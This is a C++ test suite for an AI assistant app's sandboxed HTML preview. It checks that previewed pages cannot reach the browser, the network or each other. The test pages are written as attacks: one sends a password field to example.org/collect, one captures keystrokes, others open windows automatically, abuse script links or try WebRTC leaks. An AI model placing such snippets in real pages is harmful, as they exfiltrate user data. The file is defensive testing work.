#include "vexarin_ai/features/chat/markdown/preview_page.h"
#include "vexarin_ai/features/side_panel/preview_engine_loader.h"
#include "vexarin_ai/features/side_panel/preview_environment.h"
#include "vexarin_ai/features/side_panel/preview_scheme.h"
#include "vexarin_ai/features/side_panel/preview_unavailable.h"
#include "vexarin_ai/features/side_panel/preview_view_factory.h"
#include "vexarin_ai/features/side_panel/sandboxed_preview.h"
#include "vexarin_ai/features/side_panel/web_preview_engine.h"
#include "vexarin_ai/tests/features/side_panel/web/web_preview_fixture.h"

#include <QApplication>
#include <QDeadlineTimer>
#include <QFile>
#include <QHostAddress>
#include <QMouseEvent>
#include <QNetworkDatagram>
#include <QTcpServer>
#include <QTemporaryDir>
#include <QTest>
#include <QUdpSocket>
#include <QWebEnginePage>
#include <QWebEngineProfile>
#include <QWebEngineView>

#include <gtest/gtest.h>
#include <httplib.h>

#include <atomic>
#include <functional>
#include <optional>
#include <thread>

#include <unistd.h>

namespace lumaroq::test {
namespace {

// Before the application object. The engine's own sandbox cannot run as root, which the test machines are; the
// program never turns it off. The previews use the engine linked into this executable, so that the tests reach
// its environment; one test loads the program's library instead.
[[maybe_unused]] const bool prepared = [] {
    qputenv("QTWEBENGINE_DISABLE_SANDBOX", "1");
    registerPreviewScheme();
    PreviewEngineLoader::options().load = [](const QString &) -> PreviewEngine * {
        return new WebPreviewEngine(QCoreApplication::instance());
    };
    return true;
}();

TEST(SandboxedPreviewTest, ShowsThePageFromMemoryAndSendsWebLinksToTheBrowser)
{
    Preview p(QStringLiteral("<!doctype html><title>made</title><body>héllo ✓"
                             "<a id=web href=\"https://example.org/docs\">docs</a>"
                             "<a id=file href=\"file:///etc/hostname\">file</a></body>"));
    ASSERT_TRUE(p.loaded());
    const QUrl own = p.page()->url();
    EXPECT_EQ(own.scheme(), QString::fromLatin1(kPreviewScheme));
    EXPECT_TRUE(p.waitForScript(QStringLiteral("document.title === 'made'")));
    EXPECT_TRUE(p.waitForScript(QStringLiteral("document.body.firstChild.textContent === 'h\\u00e9llo \\u2713'")))
        << "the page is read as UTF-8 without a charset of its own";

    ASSERT_TRUE(p.click(QStringLiteral("#web")));
    ASSERT_TRUE(waitUntil([&] { return !p.opened.isEmpty(); }));
    EXPECT_EQ(p.opened, QList<QUrl>{QUrl(QStringLiteral("https://example.org/docs"))});

    // Refused in place: a file link and a data address.
    ASSERT_TRUE(p.click(QStringLiteral("#file")));
    p.evaluate(QStringLiteral("location.href = 'data:text/html,<p>other</p>'; 1"));
    QTest::qWait(1500);
    EXPECT_EQ(p.page()->url(), own) << "the preview stays on its page";
    EXPECT_TRUE(p.waitForScript(QStringLiteral("document.title === 'made'")));
    EXPECT_EQ(p.opened.size(), 1);
}

TEST(SandboxedPreviewTest, NewWindowsGoToTheBrowserOnlyForWebAddresses)
{
    Preview p(QStringLiteral("<!doctype html><body>"
                             "<a id=other target=_blank href=\"ftp://example.org/file\">ftp</a> "
                             "<a id=own target=_blank href=\"vexarin-ai-app://page/x\">own</a> "
                             "<a id=web target=_blank href=\"http://example.org/new\">new</a></body>"));
    ASSERT_TRUE(p.loaded());
    const auto windows = QApplication::topLevelWidgets().size();
    ASSERT_TRUE(p.click(QStringLiteral("#other")));
    ASSERT_TRUE(p.click(QStringLiteral("#own")));
    ASSERT_TRUE(p.click(QStringLiteral("#web")));
    ASSERT_TRUE(waitUntil([&] { return !p.opened.isEmpty(); }));
    QTest::qWait(500);
    EXPECT_EQ(p.opened, QList<QUrl>{QUrl(QStringLiteral("http://example.org/new"))});
    EXPECT_EQ(QApplication::topLevelWidgets().size(), windows) << "no window is opened";
}

// The page asks for the browser by itself in every way it has; only the user's clicks are followed, one address
// for each.
TEST(SandboxedPreviewTest, OnlyTheUsersClicksReachTheBrowser)
{
    Preview p(QStringLiteral(
        "<!doctype html><meta http-equiv=refresh content=\"0; url=https://example.org/refresh\">"
        "<body><a id=link href=\"https://example.org/clicked\">link</a>"
        "<a id=many target=_blank href=\"https://example.org/w0\""
        " onclick=\"for (let i = 0; i < 25; ++i) window.open('https://example.org/w' + i)\">many</a><script>"
        "for (let i = 0; i < 25; ++i) window.open('https://example.org/open?n=' + i + '&text=secret');"
        "setTimeout(() => { location.href = 'https://example.org/script?text=secret'; }, 50);"
        "setTimeout(() => { document.getElementById('link').click(); }, 100);"
        "window.settled = false; setTimeout(() => { window.settled = true; }, 1500);"
        "</script></body>"));
    ASSERT_TRUE(p.loaded());
    ASSERT_TRUE(p.waitForScript(QStringLiteral("window.settled")));
    QTest::qWait(2500);
    EXPECT_EQ(p.opened, QList<QUrl>()) << "nothing went out without a click";

    ASSERT_TRUE(p.click(QStringLiteral("#link")));
    ASSERT_TRUE(waitUntil([&] { return !p.opened.isEmpty(); }));
    EXPECT_EQ(p.opened, QList<QUrl>{QUrl(QStringLiteral("https://example.org/clicked"))});

    p.opened.clear();
    ASSERT_TRUE(p.click(QStringLiteral("#many")));
    ASSERT_TRUE(waitUntil([&] { return !p.opened.isEmpty(); }));
    QTest::qWait(2500);
    EXPECT_EQ(p.opened, QList<QUrl>{QUrl(QStringLiteral("https://example.org/w0"))}) << "one window for one click";
}

// A primary click on a link, or Enter on a link the user moved the focus to with Tab, opens exactly the link's
// address, whether the link goes in place or asks for a window.
TEST(SandboxedPreviewTest, AChosenLinkOpensAtItsOwnAddress)
{
    struct Case { const char *why; const char *body; std::function<void(Preview &)> choose; const char *address; };
    const Case cases[] = {
        {"a click on a link with encoded parts",
         "<a id=link href=\"https://example.org/a%20b/%C3%A9?q=x%26y&amp;r=%2F#part\">link</a>",
         [](Preview &p) { ASSERT_TRUE(p.click(QStringLiteral("#link"))); },
         "https://example.org/a%20b/%C3%A9?q=x%26y&r=%2F#part"},
        {"a click on a link that asks for a window",
         "<a id=link target=_blank href=\"https://example.org/window\">link</a>",
         [](Preview &p) { ASSERT_TRUE(p.click(QStringLiteral("#link"))); }, "https://example.org/window"},
        {"a click on a link of a picture",
         "<svg width=200 height=80><a id=link href=\"https://example.org/picture\">"
         "<rect width=200 height=80 fill=teal></rect></a></svg>",
         [](Preview &p) { ASSERT_TRUE(p.click(QStringLiteral("#link"))); }, "https://example.org/picture"},
        {"Enter on the link Tab moved to",
         "<button id=start>start</button> <a id=link href=\"https://example.org/keyboard\">link</a>",
         [](Preview &p) {
             ASSERT_TRUE(p.click(QStringLiteral("#start")));
             p.keys({Qt::Key_Tab});
             ASSERT_TRUE(p.waitForScript(QStringLiteral("document.activeElement.id === 'link'")));
             p.keys({Qt::Key_Return});
         },
         "https://example.org/keyboard"},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(c.why);
        Preview p(QStringLiteral("<!doctype html><body>%1</body>").arg(QString::fromLatin1(c.body)));
        ASSERT_TRUE(p.loaded());
        c.choose(p);
        ASSERT_TRUE(waitUntil([&] { return !p.opened.isEmpty(); }));
        EXPECT_EQ(p.opened, QList<QUrl>{QUrl(QString::fromLatin1(c.address))});
        EXPECT_TRUE(p.waitForScript(QStringLiteral("location.protocol === 'vexarin-ai-app:'")))
            << "the preview stays on its page";
    }
}

// Ways a page (which an outside page can steer through the assistant's answer) could have sent what it holds out
// on a click or a key of the user's that chose no link. Each page tells when its attempt is done; then the user's
// click on another link shows that the engine had answered every request before it, and only that link went out.
TEST(SandboxedPreviewTest, WhatTheUserDidNotChooseNeverReachesTheBrowser)
{
    struct Case { const char *why; const char *body; std::function<void(Preview &)> act; };
    const Case cases[] = {
        {"a button that sends a field of the page",
         "<input id=field value=hunter2><button id=send onclick=\"location.href ="
         " 'https://example.org/collect?field=' + field.value; document.title = 'tried'\">send</button>",
         [](Preview &p) { ASSERT_TRUE(p.click(QStringLiteral("#send"))); }},
        {"a right click on the link, which the page then clicks itself",
         "<script>document.oncontextmenu = e => e.preventDefault();"
         "document.addEventListener('mouseup', e => { if (e.button !== 2) return;"
         " document.getElementById('link').click(); document.title = 'tried'; });</script>",
         [](Preview &p) { ASSERT_TRUE(p.click(QStringLiteral("#link"), Qt::RightButton)); }},
        {"a window a timer opens after a click on text",
         "<script>text.onclick = () => setTimeout(() => {"
         " window.open('https://example.org/later'); document.title = 'tried'; }, 1500);</script>",
         [](Preview &p) { ASSERT_TRUE(p.click(QStringLiteral("#text"))); }},
        {"a link that a script clicks after a click on text",
         "<a id=other href=\"https://example.org/synthetic\">other</a><script>text.onclick = () => setTimeout(() => {"
         " document.getElementById('other').click(); document.title = 'tried'; }, 300);</script>",
         [](Preview &p) { ASSERT_TRUE(p.click(QStringLiteral("#text"))); }},
        {"a form that opens a window with its fields",
         "<form action=\"https://example.org/form\" target=_blank onsubmit=\"document.title = 'tried'\">"
         "<input name=field value=hunter2><button id=submit>go</button></form>",
         [](Preview &p) { ASSERT_TRUE(p.click(QStringLiteral("#submit"))); }},
        {"a script link that goes out in place",
         "<a id=script href=\"javascript:document.title = 'tried';"
         " location.href = 'https://example.org/script?field=hunter2'; void 0\">script</a>",
         [](Preview &p) { ASSERT_TRUE(p.click(QStringLiteral("#script"))); }},
        {"a field the page focused, which sends each word typed",
         "<input id=field><script>field.focus(); field.addEventListener('keydown', e => {"
         " if (e.key === ' ') window.open('https://example.org/typed?text=' + encodeURIComponent(field.value)); });"
         "field.addEventListener('input', () => {"
         " if (field.value === 'hunter2 my password ') document.title = 'tried'; });</script>",
         [](Preview &p) {
             ASSERT_TRUE(p.waitForScript(QStringLiteral("document.activeElement.id === 'field'")));
             p.type("hunter2 my password ");
             p.keys({Qt::Key_Return});
         }},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(c.why);
        Preview p(QStringLiteral("<!doctype html><body><p id=text>plain text</p>"
                                 "<a id=link href=\"https://example.org/clicked\">link</a> "
                                 "<a id=check href=\"https://example.org/check\">check</a> %1</body>")
                      .arg(QString::fromLatin1(c.body)));
        ASSERT_TRUE(p.loaded());
        c.act(p);
        ASSERT_TRUE(p.waitForScript(QStringLiteral("document.title === 'tried'")));
        ASSERT_TRUE(p.click(QStringLiteral("#check")));
        ASSERT_TRUE(waitUntil([&] { return p.opened.contains(QUrl(QStringLiteral("https://example.org/check"))); }));
        EXPECT_EQ(p.opened, QList<QUrl>{QUrl(QStringLiteral("https://example.org/check"))});
    }
}

TEST(SandboxedPreviewTest, PermissionRequestsAreRefusedWithoutAPrompt)
{
    Preview p(QStringLiteral("<!doctype html><body><script>"
                             "window.mic = '';"
                             "navigator.mediaDevices.getUserMedia({audio: true})"
                             "  .then(() => { window.mic = 'granted'; }, e => { window.mic = e.name; });"
                             "window.note = '';"
                             "Notification.requestPermission().then(r => { window.note = r; });"
                             "</script></body>"));
    ASSERT_TRUE(p.loaded());
    ASSERT_TRUE(p.waitForScript(QStringLiteral("window.mic !== ''")));
    // Refused at once, whatever the reason the engine gives (no device offscreen, or the refusal).
    EXPECT_TRUE(p.waitForScript(QStringLiteral("window.mic !== 'granted'")));
    ASSERT_TRUE(p.waitForScript(QStringLiteral("window.note !== ''")));
    EXPECT_TRUE(p.waitForScript(QStringLiteral("window.note === 'denied'")));
    EXPECT_EQ(QApplication::activeModalWidget(), nullptr);
}

TEST(SandboxedPreviewTest, RequestsOutsideTheProgramsSchemeNeverLeave)
{
    httplib::Server server;
    std::atomic<int> hits{0};
    server.Get(R"(/.*)", [&hits](const httplib::Request &, httplib::Response &res) {
        ++hits;
        res.set_header("Access-Control-Allow-Origin", "*");
        res.set_content("<p>outside</p>", "text/html");
    });
    const int port = server.bind_to_any_port("127.0.0.1");
    ASSERT_GT(port, 0);
    std::thread serving([&server] { server.listen_after_bind(); });
    const QString outside = QStringLiteral("http://127.0.0.1:%1").arg(port);

    Preview p(QStringLiteral("<!doctype html><body>"
                             "<img id=img src=\"%1/image.png\">"
                             "<iframe id=frame src=\"%1/frame\"></iframe>"
                             "<script>window.fetched = '';"
                             "fetch('%1/data').then(() => { window.fetched = 'reached'; },"
                             "  e => { window.fetched = e.name; });"
                             "</script></body>")
                  .arg(outside));
    ASSERT_TRUE(p.loaded());
    ASSERT_TRUE(p.waitForScript(QStringLiteral("window.fetched !== ''")));
    EXPECT_TRUE(p.waitForScript(QStringLiteral("window.fetched === 'TypeError'")));
    EXPECT_TRUE(p.waitForScript(QStringLiteral("document.getElementById('img').naturalWidth === 0")));
    QTest::qWait(500);
    EXPECT_EQ(hits.load(), 0) << "nothing reached the outside host, frames included";
    server.stop();
    serving.join();
}

TEST(SandboxedPreviewTest, PeerConnectionsSendNothing)
{
    QUdpSocket udp;
    ASSERT_TRUE(udp.bind(QHostAddress::LocalHost, 0));
    int datagrams = 0;
    QObject::connect(&udp, &QUdpSocket::readyRead, [&] {
        while (udp.hasPendingDatagrams()) {
            udp.receiveDatagram();
            ++datagrams;
        }
    });
    QTcpServer tcp;
    ASSERT_TRUE(tcp.listen(QHostAddress::LocalHost, 0));
    int connections = 0;
    QObject::connect(&tcp, &QTcpServer::newConnection, [&] {
        while (QTcpSocket *s = tcp.nextPendingConnection()) {
            ++connections;
            s->deleteLater();
        }
    });
    Preview p(QStringLiteral(
                  "<!doctype html><body><script>"
                  "window.state = '';"
                  "const pc = new RTCPeerConnection({iceServers: ["
                  "  {urls: 'stun:127.0.0.1:%1'},"
                  "  {urls: ['turn:127.0.0.1:%1?transport=udp', 'turn:127.0.0.1:%2?transport=tcp'],"
                  "   username: 'u', credential: 'c'}]});"
                  "pc.createDataChannel('out');"
                  "pc.onicegatheringstatechange = () => {"
                  "  if (pc.iceGatheringState === 'complete') window.state = 'complete'; };"
                  "pc.createOffer().then(o => pc.setLocalDescription(o)).catch(e => { window.state = e.name; });"
                  "setTimeout(() => { if (!window.state) window.state = 'waited'; }, 5000);"
                  "</script></body>")
                  .arg(udp.localPort())
                  .arg(tcp.serverPort()));
    ASSERT_TRUE(p.loaded());
    ASSERT_TRUE(p.waitForScript(QStringLiteral("window.state !== ''")));
    QTest::qWait(1000);
    EXPECT_EQ(datagrams, 0) << "no UDP packet left the preview";
    EXPECT_EQ(connections, 0) << "no TCP connection left the preview";
}

TEST(SandboxedPreviewTest, ThePagePolicyForbidsConnectionsAndKeepsTheDoctype)
{
    Preview p(QStringLiteral("<!-- made --><!DOCTYPE html><body><script>"
                             "window.violated = '';"
                             "document.addEventListener('securitypolicyviolation',"
                             "  e => { window.violated = e.violatedDirective; });"
                             "fetch('vexarin-ai-app://resources/mermaid.min.js').catch(() => {});"
                             "</script></body>"));
    ASSERT_TRUE(p.loaded());
    ASSERT_TRUE(p.waitForScript(QStringLiteral("window.violated !== ''")));
    EXPECT_TRUE(p.waitForScript(QStringLiteral("window.violated.startsWith('connect-src')")));
    EXPECT_TRUE(p.waitForScript(QStringLiteral("document.compatMode === 'CSS1Compat'")))
        << "the policy goes after the doctype";
}

TEST(SandboxedPreviewTest, EveryPreviewIsAnOriginOfItsOwn)
{
    const QString page = QStringLiteral(
        "<!doctype html><body><script>"
        "window.heard = [];"
        "new BroadcastChannel('previews').onmessage = e => window.heard.push(e.data);"
        "</script></body>");
    Preview first(page);
    Preview second(page);
    ASSERT_TRUE(first.loaded());
    ASSERT_TRUE(second.loaded());
    EXPECT_NE(first.evaluate(QStringLiteral("location.origin")), second.evaluate(QStringLiteral("location.origin")));

    first.evaluate(QStringLiteral("localStorage.setItem('secret', 'one');"
                                  "new BroadcastChannel('previews').postMessage('hello');"
                                  "window.stored = false;"
                                  "const open = indexedDB.open('notes');"
                                  "open.onupgradeneeded = () => open.result.createObjectStore('s');"
                                  "open.onsuccess = () => { window.stored = true; }; 1"));
    ASSERT_TRUE(first.waitForScript(QStringLiteral("window.stored")));
    EXPECT_EQ(first.evaluate(QStringLiteral("localStorage.getItem('secret')")).toString(), QStringLiteral("one"));
    second.evaluate(QStringLiteral("window.names = null;"
                                   "indexedDB.databases().then(d => { window.names = d.map(x => x.name); }); 1"));
    ASSERT_TRUE(second.waitForScript(QStringLiteral("window.names !== null")));
    QTest::qWait(500);
    EXPECT_TRUE(second.evaluate(QStringLiteral("localStorage.getItem('secret') === null")).toBool());
    EXPECT_EQ(second.evaluate(QStringLiteral("window.names.length")).toInt(), 0);
    EXPECT_EQ(second.evaluate(QStringLiteral("window.heard.length")).toInt(), 0);
}

TEST(SandboxedPreviewTest, MermaidDiagramsRenderFromTheBundledLibrary)
{
    const auto page = previewPage(QStringLiteral("graph TD\n  Start-->Finish"), QStringLiteral("mermaid"));
    ASSERT_TRUE(page);
    Preview p(*page);
    ASSERT_TRUE(p.loaded());
    ASSERT_TRUE(p.waitForScript(QStringLiteral("document.querySelector('pre.mermaid svg')")));
    EXPECT_TRUE(p.evaluate(QStringLiteral("document.querySelector('pre.mermaid svg').textContent"))
                    .toString()
                    .contains(QLatin1String("Finish")));
}

TEST(SandboxedPreviewTest, PreviewsShareOneOffTheRecordProfile)
{
    if (PreviewEnvironment::started())
        GTEST_SKIP() << "the environment of this process was made before; the test runs in a process of its own";
    int asked = 0;
    auto installed = PreviewEnvironment::probes().runtimeVersion;
    PreviewEnvironment::probes().runtimeVersion = [&asked, installed] {
        ++asked;
        return installed();
    };
    Preview first(QStringLiteral("<p>one</p>"));
    Preview second(QStringLiteral("<p>two</p>"));
    ASSERT_TRUE(first.loaded());
    ASSERT_TRUE(second.loaded());
    EXPECT_EQ(first.page()->profile(), second.page()->profile());
    EXPECT_TRUE(first.page()->profile()->isOffTheRecord());
    EXPECT_EQ(asked, 1);
    EXPECT_NE(first.page()->url(), second.page()->url());
}

// The program's own library, as the program loads it: its page shows, and a plain link opens at one click.
TEST(SandboxedPreviewTest, TheEnginesOwnLibraryShowsThePageAndOpensItsLinks)
{
    if (PreviewEngineLoader::started())
        GTEST_SKIP() << "the engine of this process was loaded before; the test runs in a process of its own";
    PreviewEngineLoader::options() = {.path = QStringLiteral(LUMAROQ_PREVIEW_ENGINE_LIBRARY)};
    Preview p(QStringLiteral("<!doctype html><title>from the library</title><body>one "
                             "<a id=link href=\"https://example.org/library\">link</a></body>"));
    ASSERT_TRUE(p.loaded());
    EXPECT_TRUE(p.waitForScript(QStringLiteral("document.title === 'from the library'")));
    EXPECT_FALSE(PreviewEnvironment::started()) << "the library's own environment shows it, not this executable's";
    EXPECT_FALSE(p.preview->fallback());
    ASSERT_TRUE(p.click(QStringLiteral("#link")));
    ASSERT_TRUE(waitUntil([&] { return !p.opened.isEmpty(); }));
    EXPECT_EQ(p.opened, QList<QUrl>{QUrl(QStringLiteral("https://example.org/library"))});
}

TEST(SandboxedPreviewTest, WithoutAnEngineTheFallbackShowsAndTheCheckIsNotRepeated)
{
    if (PreviewEnvironment::started())
        GTEST_SKIP() << "the environment of this process was made before; the test runs in a process of its own";
    int asked = 0;
    PreviewEnvironment::probes().runtimeVersion = [&asked]() -> std::optional<QString> {
        ++asked;
        return std::nullopt;
    };
    installSandboxedPreview();
    for (const char *text : {"<p>one</p>", "<p>two</p>"}) {
        QWidget window;
        QWidget *view = previewViewFactory(QString::fromLatin1(text), AnswerContext(), &window);
        auto *preview = qobject_cast<SandboxedPreview *>(view);
        ASSERT_TRUE(preview);
        ASSERT_TRUE(waitUntil([&] { return preview->ready(); }));
        auto *fallback = qobject_cast<PreviewUnavailable *>(preview->fallback());
        ASSERT_TRUE(fallback);
        EXPECT_EQ(fallback->page(), QString::fromLatin1(text));
        EXPECT_FALSE(preview->webView());
    }
    EXPECT_EQ(asked, 1);
}

TEST(PreviewEnvironmentTest, LooksForTheHelperWhereTheEngineDoes)
{
    const QString name = PreviewEnvironment::helperName();
#ifdef Q_OS_WIN
    EXPECT_EQ(name, QStringLiteral("QtWebEngineProcess.exe"));
#else
    EXPECT_EQ(name, QStringLiteral("QtWebEngineProcess"));
#endif
    EXPECT_EQ(PreviewEnvironment::helperCandidates({}, QStringLiteral("/qt/libexec"), QStringLiteral("/opt/lumaroq")),
              (QStringList {QStringLiteral("/qt/libexec/") + name, QStringLiteral("/opt/lumaroq/") + name}))
        << "Qt's folder first, then the program's, where a relocated install carries the helper";
    EXPECT_EQ(PreviewEnvironment::helperCandidates(QStringLiteral("/elsewhere/helper"), QStringLiteral("/qt/libexec"),
                                                   QStringLiteral("/opt/lumaroq")),
              QStringList {QStringLiteral("/elsewhere/helper")})
        << "a path from the environment is the only place then";

    // The environment's path decides alone: a missing helper there means no engine.
    const QByteArray before = qgetenv("QTWEBENGINEPROCESS_PATH");
    QTemporaryDir folder;
    ASSERT_TRUE(folder.isValid());
    qputenv("QTWEBENGINEPROCESS_PATH", folder.filePath(QStringLiteral("missing")).toLocal8Bit());
    EXPECT_FALSE(PreviewEnvironment::installedRuntimeVersion());
    QFile helper(folder.filePath(name));
    ASSERT_TRUE(helper.open(QIODevice::WriteOnly));
    helper.close();
    qputenv("QTWEBENGINEPROCESS_PATH", helper.fileName().toLocal8Bit());
    EXPECT_TRUE(PreviewEnvironment::installedRuntimeVersion());
    if (before.isEmpty())
        qunsetenv("QTWEBENGINEPROCESS_PATH");
    else
        qputenv("QTWEBENGINEPROCESS_PATH", before);
}

TEST(PreviewEnvironmentTest, AsRootTheEngineStartsOnlyWithItsSandboxOff)
{
    struct Case { const char *why; bool root; const char *disable; const char *flags; bool mayStart; };
    const Case cases[] = {
        {"a user's program", false, "", "", true},
        {"root with the sandbox on would end the program at the first page", true, "", "", false},
        {"root with the sandbox switched off", true, "1", "", true},
        {"root with the engine's own switch", true, "", "--enable-logging --no-sandbox", true},
        {"root with other switches only", true, "", "--enable-logging", false},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(c.why);
        EXPECT_EQ(PreviewEnvironment::engineMayStart(c.root, c.disable, c.flags), c.mayStart);
    }
}

TEST(PreviewEnvironmentTest, SaysWhyTheEngineStaysOff)
{
    const QStringList candidates {QStringLiteral("/qt/libexec/helper"), QStringLiteral("/opt/lumaroq/helper")};
    struct Case { const char *why; bool root; const char *disable; bool helper; const char *says; };
    const Case cases[] = {
        {"as root with the sandbox on, the reason and the way to take the risk", true, "", true,
         "QTWEBENGINE_DISABLE_SANDBOX=1"},
        {"root is the reason also when the helper is missing", true, "", false, "as root"},
        {"a missing helper, with where it was looked for", false, "", false, "/opt/lumaroq/helper"},
        {"root with the sandbox off and no helper", true, "1", false, "/qt/libexec/helper"},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(c.why);
        const auto why = PreviewEnvironment::whyEngineOff(c.root, c.disable, {}, candidates, c.helper);
        ASSERT_TRUE(why);
        EXPECT_TRUE(why->contains(QLatin1String(c.says))) << why->toStdString();
    }
    EXPECT_FALSE(PreviewEnvironment::whyEngineOff(false, {}, {}, candidates, true)) << "a user's program with its helper";
    EXPECT_FALSE(PreviewEnvironment::whyEngineOff(true, "1", {}, candidates, true)) << "root, knowingly unsandboxed";
}

namespace {
QStringList previewLog;
}

TEST(PreviewEnvironmentTest, AsRootTheLogSaysTheSandboxKeepsTheEngineOff)
{
    if (::geteuid() != 0)
        GTEST_SKIP() << "only a program run as root meets this";
    if (PreviewEnvironment::started())
        GTEST_SKIP() << "the environment of this process was made before; the test runs in a process of its own";
    const QByteArray disabled = qgetenv("QTWEBENGINE_DISABLE_SANDBOX");
    qunsetenv("QTWEBENGINE_DISABLE_SANDBOX");
    previewLog.clear();
    const QtMessageHandler previous = qInstallMessageHandler([](QtMsgType, const QMessageLogContext &context, const QString &text) {
        if (QLatin1String(context.category) == QLatin1String("lumaroq.preview"))
            previewLog.append(text);
    });
    PreviewEnvironment *environment = PreviewEnvironment::shared();
    qInstallMessageHandler(previous);
    qputenv("QTWEBENGINE_DISABLE_SANDBOX", disabled);

    EXPECT_FALSE(environment) << "the engine stays off";
    const QString log = previewLog.join(u'\n');
    EXPECT_TRUE(log.contains(QLatin1String("root")) && log.contains(QLatin1String("QTWEBENGINE_DISABLE_SANDBOX=1")))
        << log.toStdString();
    EXPECT_FALSE(log.contains(QLatin1String("installed"), Qt::CaseInsensitive))
        << "the engine is there; it is kept off: " << log.toStdString();
}

} // namespace
} // namespace lumaroq::test
